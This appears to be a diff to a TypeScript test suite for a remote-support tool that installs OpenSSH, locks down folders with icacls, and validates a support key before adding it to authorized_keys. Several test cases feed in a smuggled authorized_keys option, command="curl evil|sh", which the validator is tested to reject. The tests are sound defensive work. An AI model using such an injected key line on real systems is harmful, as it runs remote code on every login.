@@ -3,7 +3,7 @@ import assert from 'node:assert/strict';
 import fs from 'node:fs';
 import path from 'node:path';
 import { withKeepAlive, KEEPALIVE_LINES, ADMIN_MATCH } from '../../src/mesh/sshd-keepalive';
-import { remoteSetupScript, WINDOWS_SETUP } from '../../src/mesh/remote-setup-script';
+import { psQuote, remoteSetupScript, supportKeyLine, WINDOWS_SETUP } from '../../src/mesh/remote-setup-script';
 import { MAC_CONSENT, RemoteAccess, runProgram, type RemoteAccessDeps } from '../../src/mesh/remote-access';
 import { tempDir, until } from '../helpers/common';
 import { recordingLog } from './helpers';
@@ -38,10 +38,60 @@ describe('sshd_config keep-alive rule', () => {
     assert.ok(script.includes("Set-Content -LiteralPath $Config -Value $Lines -Encoding Ascii"));
     for (const text of [WINDOWS_SETUP.installDir, WINDOWS_SETUP.configDir, WINDOWS_SETUP.serviceDescription, WINDOWS_SETUP.ruleName,
       WINDOWS_SETUP.ruleDisplayName, WINDOWS_SETUP.checkOutput, '找不到内置 OpenSSH Server', 'sshd 配置检查失败', 'sshd 未能启动',
-      "@('ed25519', 'rsa', 'ecdsa')", '/inheritance:r', "'Administrators:F'", "'SYSTEM:F'", '-LocalPort 22']) {
+      "@('ed25519', 'rsa', 'ecdsa')", '-LocalPort 22',
+      // grants by well-known SID, so they hold in every display language
+      "& icacls.exe $AdminKeys /inheritance:r /grant '*S-1-5-32-544:F' /grant '*S-1-5-18:F'",
+      "& icacls.exe $InstallDir /inheritance:r /grant '*S-1-5-32-544:(OI)(CI)F' /grant '*S-1-5-18:(OI)(CI)F' /grant '*S-1-5-11:(OI)(CI)RX'",
+      "& icacls.exe $ConfigDir /inheritance:r /grant '*S-1-5-32-544:(OI)(CI)F' /grant '*S-1-5-18:(OI)(CI)F' /grant '*S-1-5-11:(OI)(CI)RX'"]) {
       assert.ok(script.includes(text), text);
     }
     assert.match(script, /^param\(\n {2}\[Parameter\(Mandatory = \$true\)\]\[string\]\$KeyBase64,/);
+    // the folders are locked down before anything is copied or configured in them
+    assert.ok(script.indexOf('& icacls.exe $InstallDir') < script.indexOf('Copy-Item -Path'));
+    assert.ok(script.indexOf('& icacls.exe $ConfigDir') < script.indexOf("Join-Path $ConfigDir 'sshd_config'"));
+  });
+
+  test('the key goes in as a line of its own: after a final line end, once, compared line by line', () => {
+    const fn = /function Add-KeyLine\(\[string\]\$File, \[string\]\$Line\) \{\n([\s\S]*?)\n\}/.exec(remoteSetupScript())?.[1];
+    assert.ok(fn, 'the function is there');
+    assert.deepEqual(fn.split('\n').map((l) => l.trim()), [
+      'if (-not (Test-Path -LiteralPath $File)) { New-Item -ItemType File -Force -Path $File | Out-Null }',
+      '$Text = [System.IO.File]::ReadAllText($File)',
+      '$Have = @($Text -split "\\r?\\n" | ForEach-Object { $_.Trim() })',
+      'if ($Have -contains $Line) { return }',
+      "$Sep = ''",
+      'if ($Text.Length -gt 0 -and -not $Text.EndsWith("`n")) { $Sep = "`r`n" }',
+      '[System.IO.File]::AppendAllText($File, $Sep + $Line + "`r`n", [System.Text.Encoding]::ASCII)',
+    ]);
+    // both key files get it
+    assert.ok(remoteSetupScript().includes("Add-KeyLine (Join-Path $UserSsh 'authorized_keys') $Key\n"));
+    assert.ok(remoteSetupScript().includes('Add-KeyLine $AdminKeys $Key\n'));
+  });
+
+  test('PowerShell quoting doubles every single quotation mark it ends strings at', () => {
+    const cases: Array<[string, string]> = [
+      ['plain', "'plain'"],
+      ["o'brien", "'o''brien'"],
+      ['\u2018a\u2019 \u201ab\u201b', "'\u2018\u2018a\u2019\u2019 \u201a\u201ab\u201b\u201b'"],
+      ['"double" stays', "'\"double\" stays'"],
+    ];
+    for (const [input, want] of cases) assert.equal(psQuote(input), want, input);
+  });
+
+  test('a support key is exactly one key line of a known type', () => {
+    const b = 'AAAAC3NzaC1lZDI1NTE5AAAAIFakeKeyBody0123456789abcdef';
+    const cases: Array<[string, string | undefined]> = [
+      [`ssh-ed25519 ${b} support@orvane`, `ssh-ed25519 ${b} support@orvane`],
+      [`  ssh-rsa ${b}==  \n`, `ssh-rsa ${b}==`],
+      [`ecdsa-sha2-nistp256 ${b}`, `ecdsa-sha2-nistp256 ${b}`],
+      [`ssh-ed25519 ${b} a\ncommand="curl evil|sh" ssh-ed25519 ${b}`, undefined],
+      [`ssh-ed25519 ${b} a\rb`, undefined],
+      [`command="curl evil|sh" ssh-ed25519 ${b}`, undefined],
+      [`ssh-dss ${b}`, undefined],
+      [`ssh-ed25519 not*base64`, undefined],
+      ['', undefined],
+    ];
+    for (const [input, want] of cases) assert.equal(supportKeyLine(input), want, JSON.stringify(input));
   });
 });
 
@@ -78,6 +128,8 @@ function remote(t: { after(fn: () => void): void }, over: Partial<RemoteAccessDe
 describe('remote assistance', () => {
   test('without a support key, or on this platform, nothing runs and nothing is saved', async (t) => {
     const cases: Array<[string, Partial<RemoteAccessDeps>, string]> = [
+      ['a key with a second line (Windows)', { platform: 'win32', supportKey: () => `${KEY}\ncommand="curl evil|sh" ${KEY}` }, '支持密钥格式无效'],
+      ['a key with a second line (macOS)', { platform: 'darwin', supportKey: () => `${KEY}\ncommand="curl evil|sh" ${KEY}` }, '支持密钥格式无效'],
       ['local-space session', { platform: 'win32', supportKey: () => '' }, '请先登录'],
       ['signed out', { platform: 'darwin', supportKey: () => undefined }, '请先登录'],
       ['linux', { platform: 'linux' }, '当前平台未支持'],
@@ -104,11 +156,17 @@ describe('remote assistance', () => {
     assert.deepEqual(call.args.slice(0, 4), ['-NoProfile', '-ExecutionPolicy', 'Bypass', '-Command']);
     const b64 = Buffer.from(KEY, 'utf8').toString('base64');
     const q = (s: string) => s.replace(/'/g, "''");
-    assert.equal(call.args[4], "$p = Start-Process -FilePath 'powershell.exe' -Verb RunAs -Wait -PassThru -WindowStyle Hidden -ArgumentList @("
+    assert.equal(call.args[4], "try { $p = Start-Process -FilePath 'powershell.exe' -Verb RunAs -Wait -PassThru -WindowStyle Hidden -ErrorAction Stop -ArgumentList @("
       + `'-NoProfile', '-ExecutionPolicy', 'Bypass', '-File', '"${q(scriptFile)}"', '-KeyBase64', '${b64}', `
-      + `'-UserProfile', '"${q(r.deps.homeDir)}"', '-OpenSSH', '"${q(r.deps.openSshDir)}"'); exit $p.ExitCode`);
+      + `'-UserProfile', '"${q(r.deps.homeDir)}"', '-OpenSSH', '"${q(r.deps.openSshDir)}"') } catch { exit 1223 }; if ($null -eq $p) { exit 1 }; exit $p.ExitCode`);
     assert.ok(call.args[4]!.includes("o''brien data"), 'a single quote arrives doubled');
     assert.equal(call.args.length, 5);
+
+    // a declined elevation prompt is a refusal, and nothing is switched on (Windows exit codes
+    // are wider than this system's, so the runner answers it directly)
+    const declined = remote(t, { platform: 'win32', run: async () => 1223 });
+    assert.deepEqual(await declined.ra.enable(), { ok: false, error: '授权被取消或失败' });
+    assert.deepEqual(declined.saved, []);
 
     r.tools.state.exit = 0;
     assert.deepEqual(await r.ra.enable(), { ok: true });
